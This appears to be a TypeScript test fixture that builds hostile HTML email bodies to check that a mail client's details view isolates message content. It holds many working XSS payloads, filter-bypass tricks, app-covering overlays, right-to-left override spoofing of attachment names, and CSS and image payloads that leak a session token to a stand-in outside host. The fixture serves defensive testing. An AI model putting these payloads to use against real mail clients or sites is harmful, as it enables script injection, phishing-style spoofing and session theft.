/**
 * Hostile HTML bodies for the details view's isolation check (test mode only). Each payload, if it
 * ever runs, calls the page's marker `hostileRan` with its number, or reaches for the host
 * "hostile.invalid" (navigation, a window, a frame, a submit, a style sheet or a script); overlays
 * try to cover the app or restyle it from inside the body. The last ones plant the embedded-image
 * marker where no image of the message is, to have the session token sent to an outside host or
 * shown; they carry an embedded image of their own as well. The check opens every one of them.
 */
import { EMBEDDED_MARKER } from './bodies';

export const HOSTILE_HOST = 'hostile.invalid';
export const HOSTILE_MARKER = 'hostileRan';
/** An outside host a body may show pictures from; it must never see the session token. */
export const OUTSIDE_IMAGES_HOST = 'outside-images.invalid';
export const FIRST_HOSTILE_ID = 95_001;
/**
 * A message whose sender name, subject, body and attachment name hold a right-to-left override:
 * unchecked, the name reverses the address shown after it, and the attachment "invoice<RLO>fdp.docx"
 * reads as "invoicexcod.pdf". And an account whose name holds one, for the lookups and the chips.
 */
export const HOSTILE_NAMES = {
  id: 95_000,
  subject: 'Hostile names \u202Eeton tiderc',
  fromName: 'Invoice desk \u202Ekrowten',
  fromAddress: 'invoices@desk.example',
  body: 'Remittance for invoice\u202Efdp.docx as agreed',
  attachment: 'invoice\u202Efdp.docx',
  account: {
    id: 29_003,
    name: 'Remit desk \u202Eknil',
    emails: ['remit@desk.example', 'claims@desk.example'],
  },
} as const;

const T = `https://${HOSTILE_HOST}`;
const O = `https://${OUTSIDE_IMAGES_HOST}`;
const M = (n: number) => `${HOSTILE_MARKER}(${n})`;

/** One payload per entry; `{n}` is replaced by the entry's number, `{M}` by its marker call, `{T}` by the hostile origin. */
const PAYLOADS: readonly string[] = [
  // Script and event handlers
  '<script>{M}</script>',
  '<SCRIPT SRC="{T}/{n}.js"></SCRIPT>',
  '<img src="x" onerror="{M}">',
  '<img src=x onerror={M}//',
  '<body onload="{M}"><p>body</p></body>',
  '<svg onload="{M}"></svg>',
  '<details open ontoggle="{M}"><summary>s</summary></details>',
  '<div onmouseover="{M}" style="width:100%;height:300px">hover</div>',
  '<input autofocus onfocus="{M}">',
  '<select autofocus onfocus="{M}"><option>a</option></select>',
  '<textarea autofocus onfocus="{M}"></textarea>',
  '<video><source onerror="{M}"></video>',
  '<audio src="x" onerror="{M}"></audio>',
  '<marquee onstart="{M}">m</marquee>',
  '<object data="x" onerror="{M}"></object>',
  '<div style="animation-name:x" onanimationstart="{M}">a</div><style>@keyframes x{}</style>',
  '<p ontransitionend="{M}" style="transition:color 1ms">t</p>',
  '<img src="x" ONERROR="{M}">',
  '<img/src="x"/onerror="{M}">',
  '<img src="x" onerror="&#x68;ostileRan({n})">',
  '<scr<script>ipt>{M}</scr</script>ipt>',
  '<script>/*</script><img src=x onerror={M}>*/</script>',
  '<svg><script>{M}</script></svg>',
  '<svg><script href="data:text/javascript,{M}"/></svg>',
  '<svg><animate onbegin="{M}" attributeName="x" dur="1s"/></svg>',
  '<svg><set attributeName="onmouseover" to="{M}"/></svg>',
  // javascript: and data: addresses
  '<a href="javascript:{M}">click</a>',
  '<a href="JaVaScRiPt:{M}">click</a>',
  '<a href="&#106;avascript:{M}">click</a>',
  '<a href=" javascript:{M}">click</a>',
  '<a href="java\tscript:{M}">click</a>',
  '<a href="data:text/html,<script>parent.{M}</script>">data</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuaG9zdGlsZVJhbigwKTwvc2NyaXB0Pg==">b64</a>',
  '<img src="javascript:{M}">',
  '<img src="data:text/html,<script>{M}</script>">',
  '<area href="javascript:{M}" shape="rect" coords="0,0,100,100">',
  '<a href="vbscript:msgbox(1)">vb</a>',
  '<a href="{T}/{n}" ping="{T}/ping-{n}">ping</a>',
  '<a href="{T}/{n}" target="_blank" rel="opener">new window</a>',
  '<a href="{T}/{n}" target="_top">top</a>',
  '<img srcset="{T}/{n}.png 1x, {T}/{n}-2.png 2x" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">',
  '<picture><source srcset="{T}/{n}.png"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>',
  '<a href="#" xlink:href="javascript:{M}">x</a>',
  // SVG and MathML
  '<svg><a xlink:href="javascript:{M}"><text x="10" y="20">svg link</text></a></svg>',
  '<svg><foreignObject><iframe src="{T}/{n}"></iframe></foreignObject></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=x onerror={M} /></svg>#x"/></svg>',
  '<svg><image href="{T}/{n}.svg" onload="{M}"/></svg>',
  '<math><maction actiontype="statusline" xlink:href="javascript:{M}">m</maction></math>',
  '<math href="javascript:{M}"><mi>x</mi></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror={M}>',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror={M}>"></style></h1>',
  '<svg><style><img src=x onerror={M}></style></svg>',
  '<svg></p><style><a id="</style><img src=1 onerror={M}>">',
  // CSS and <style>
  '<style>@import "{T}/{n}.css";</style><p>import</p>',
  '<style>body,html{display:none!important}</style><p>hide the app</p>',
  '<style>*{background:red!important;color:red!important}</style><p>paint everything</p>',
  '<style>:host{position:fixed!important;inset:0!important;z-index:2147483647!important;background:#000!important}</style>',
  '<style>:host-context(body){display:none}</style><p>host context</p>',
  '<style>button{display:none!important}.kv-button{visibility:hidden!important}</style>',
  '<style>div{background:url("javascript:{M}")}</style><div>js url</div>',
  '<div style="background-image:url(javascript:{M})">inline js url</div>',
  '<div style="width:expression({M})">expression</div>',
  '<div style="behavior:url({T}/{n}.htc)">behaviour</div>',
  '<div style="-moz-binding:url({T}/{n}.xml#x)">binding</div>',
  '<style>@font-face{font-family:x;src:url({T}/{n}.woff)}p{font-family:x}</style><p>font</p>',
  '<link rel="stylesheet" href="{T}/{n}.css"><p>link</p>',
  '<style>p{color:red}</style><style>@\\69mport "{T}/{n}.css";</style><p>escaped import</p>',
  // Forms and formaction
  '<form action="{T}/{n}" method="post"><input name="q" value="v"><button>Send</button></form>',
  '<form id="f{n}"></form><button form="f{n}" formaction="{T}/{n}">formaction</button>',
  '<input type="image" src="x" formaction="{T}/{n}" onerror="{M}">',
  '<isindex action="{T}/{n}" prompt="search">',
  '<form><button formaction="javascript:{M}">go</button></form>',
  '<input type="submit" formaction="{T}/{n}" value="submit">',
  '<form action="javascript:{M}"><input type="submit"></form>',
  // base, meta, link
  '<base href="{T}/{n}/"><a href="page">relative link</a>',
  '<base target="_blank"><a href="{T}/{n}">based target</a>',
  '<meta http-equiv="refresh" content="0;url={T}/{n}">',
  '<meta http-equiv="set-cookie" content="hostile=1">',
  '<link rel="import" href="{T}/{n}.html">',
  '<link rel="prefetch" href="{T}/{n}">',
  '<link rel="icon" href="{T}/{n}.ico">',
  // Frames and objects
  '<iframe src="{T}/{n}"></iframe>',
  '<iframe srcdoc="<script>parent.{M}</script>"></iframe>',
  '<iframe src="javascript:parent.{M}"></iframe>',
  '<frameset><frame src="{T}/{n}"></frameset>',
  '<object data="{T}/{n}"></object>',
  '<object type="text/html" data="data:text/html,<script>parent.{M}</script>"></object>',
  '<embed src="{T}/{n}">',
  '<embed src="data:text/html,<script>parent.{M}</script>">',
  '<applet code="x" codebase="{T}/{n}"></applet>',
  '<portal src="{T}/{n}"></portal>',
  // Mutation and namespace confusion
  '<noscript><p title="</noscript><img src=x onerror={M}>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror={M}>',
  '<svg><p><style><img src=x onerror={M}></style></p></svg>',
  '<template><img src=x onerror={M}></template>',
  '<textarea><img src=x onerror={M}></textarea>',
  '<title><img src=x onerror={M}></title>',
  '<xmp><img src=x onerror={M}></xmp>',
  '<noembed><img src=x onerror={M}></noembed>',
  '<noframes><img src=x onerror={M}></noframes>',
  '<![CDATA[<img src=x onerror={M}>]]>',
  '<!--<img src=x onerror={M}>-->',
  '<!-- --!><img src=x onerror={M}> -->',
  '<a title="a"b="c" onclick="{M}">quotes</a>',
  '<div id="x{n}"></div><img name="getElementById" src="x"><form name="body"></form>',
  '<img name="cookie"><form id="location" action="{T}/{n}"></form>',
  '<a id="hostileRan" href="{T}/{n}">clobber</a>',
  '<svg><desc><template><img src=x onerror={M}></template></desc></svg>',
  '<table><td><style>td{}</style><img src=x onerror={M}></td></table>',
  // Overlays that cover the app
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">fixed overlay</div>',
  '<div style="position:absolute;top:-2000px;left:-2000px;width:6000px;height:6000px;z-index:2147483647;background:rgba(255,0,0,.9)">absolute overlay</div>',
  '<div style="position:sticky;top:0;z-index:2147483647;height:200vh;margin-top:-100vh;background:#00f">sticky overlay</div>',
  '<div style="transform:translate(-50vw,-50vh) scale(40);background:#0f0">transform overlay</div>',
  '<dialog open style="position:fixed;inset:0;z-index:2147483647">dialog</dialog>',
  '<div popover="manual" id="p{n}" style="inset:0">popover</div><button popovertarget="p{n}">open</button>',
  '<div style="margin:-500px;padding:500px;background:#f0f;position:relative;z-index:99999">negative margin</div>',
  '<div style="outline:9999px solid #f00">outline overlay</div>',
  '<div style="box-shadow:0 0 0 9999px #000">shadow overlay</div>',
  '<div style="clip-path:none;position:fixed;bottom:0;right:0;width:100%;height:100%;z-index:2147483647;cursor:pointer" onclick="{M}"></div>',
];

/** What a style may look for in the picture's address: the token's parameter, the server's operation, each address form. */
const SELECTOR_PIECES = ['token=', 'Attachment', 'http', 'blob:', 'data:', '##', 'NOVRA', '&', '=', '%'];

/** `{E}` is the marker, `{O}` the outside images' origin, `{OWN}` the source of the body's own embedded image. */
const TOKEN_LEAKS: readonly string[] = [
  '<img src="{O}/{n}.png?u={E}">',
  '<img src="{O}/{n}.png?u={OWN}">',
  '<div style="background-image:url({O}/{n}.png?u={E})">style url</div>',
  '<style>.leak{n}{background:url("{O}/{n}.png?u={E}")}</style><p class="leak{n}">style sheet url</p>',
  '<img src=\'{O}/{n}.png? src="{E}"\'>',
  '<p title="{E}">{E}</p><a href="{O}/{n}?u={E}">link</a>',
  '<img alt="{E}" src="{O}/{n}.png" srcset="{E} 2x"><input type="image" src="{E}">',
  '<table background="{O}/{n}.png?u={E}"><tr><td>table</td></tr></table>',
  // The token read by the body's own style: one rule per piece of the picture's address, each
  // loading from the hostile host when the piece is there; the last rules match any picture.
  `<style>${SELECTOR_PIECES.map(
    (piece, i) => `img[src*="${piece}"]~i.r{n}-${i}{background-image:image-set("{T}/{n}/${i}" 1x)}`,
  ).join('')}img[src]~i.r{n}-any{background-image:-webkit-image-set(url({T}/{n}/any) 1x)}img~i.r{n}-url{background:url({T}/{n}/url)}</style>${SELECTOR_PIECES.map(
    (_piece, i) => `<i class="r{n}-${i}"></i>`,
  ).join('')}<i class="r{n}-any"></i><i class="r{n}-url"></i><p>selector reading</p>`,
  // Loads spelled past a filter that reads the markup as text.
  '<div style="background-image:u&#x72;l({T}/{n}-entity.png)">entity-encoded url</div>',
  '<div style="background-image:image-set(\'{T}/{n}-set.png\' 1x)">image-set in a style</div>',
  '<style>.s{n}{background:u\\72 l({T}/{n}-escaped.png)}</style><p class="s{n}">escaped url</p>',
  '<div style="background:-webkit-cross-fade(url({T}/{n}-a.png), url({T}/{n}-b.png), 50%)">cross-fade</div>',
  '<style>@font-face{font-family:f{n};src:url({T}/{n}.woff) format("woff")}.f{n}{font-family:f{n}}</style><p class="f{n}">font</p>',
  '<p style="cursor:url({T}/{n}.cur),auto;list-style-image:url({T}/{n}-li.png)">cursor</p>',
];
/** Every planting of the list at once, for the journeys that quote a body into a reply. */
export const ALL_LEAKS_BODY = PAYLOADS.length + TOKEN_LEAKS.length + 1;

export interface HostileBody {
  n: number;
  html: string;
  /** The body holds an embedded image of its own: the message's first embedded attachment. */
  embedded: boolean;
}

/**
 * A body whose markup nests as deep as its size allows: one block repeated, never closed, after an
 * embedded picture of its own. The browser's parser takes time quadratic in such nesting.
 */
export const NESTED_BODY = { id: 94_999, subject: 'Nested body', bytes: 450 * 1024 } as const;
export const NESTED_BLOCK = '<b><i><span><table><tr><td>';

export function nestedBodyHtml(): string {
  const blocks = NESTED_BLOCK.repeat(Math.ceil(NESTED_BODY.bytes / NESTED_BLOCK.length));
  return `<p>Nested body</p><img src="${EMBEDDED_MARKER}id=${NESTED_BODY.id}&order=1&embedded=true">${blocks}The end of the nested body`;
}

/** The source of the embedded image a token-leak body carries. */
export function ownEmbeddedSource(n: number): string {
  return `${EMBEDDED_MARKER}id=${FIRST_HOSTILE_ID + n - 1}&order=1&embedded=true`;
}

/** The fixture's bodies, numbered from 1, with their placeholders filled in. */
export function hostileBodies(): HostileBody[] {
  const fill = (payload: string, n: number) =>
    payload
      .replaceAll('{M}', M(n))
      .replaceAll('{T}', T)
      .replaceAll('{OWN}', ownEmbeddedSource(n))
      .replaceAll('{E}', EMBEDDED_MARKER)
      .replaceAll('{O}', O)
      .replaceAll('{n}', String(n));
  const plain = PAYLOADS.map((payload, i) => ({ n: i + 1, payload, embedded: false }));
  const leaks = [...TOKEN_LEAKS, TOKEN_LEAKS.join('')].map((payload, i) => ({
    n: PAYLOADS.length + i + 1,
    payload: `<img src="{OWN}" alt="own picture">${payload}`,
    embedded: true,
  }));
  return [...plain, ...leaks].map(({ n, payload, embedded }) => ({
    n,
    html: `<div><p>Hostile body ${n}</p>${fill(payload, n)}</div>`,
    embedded,
  }));
}
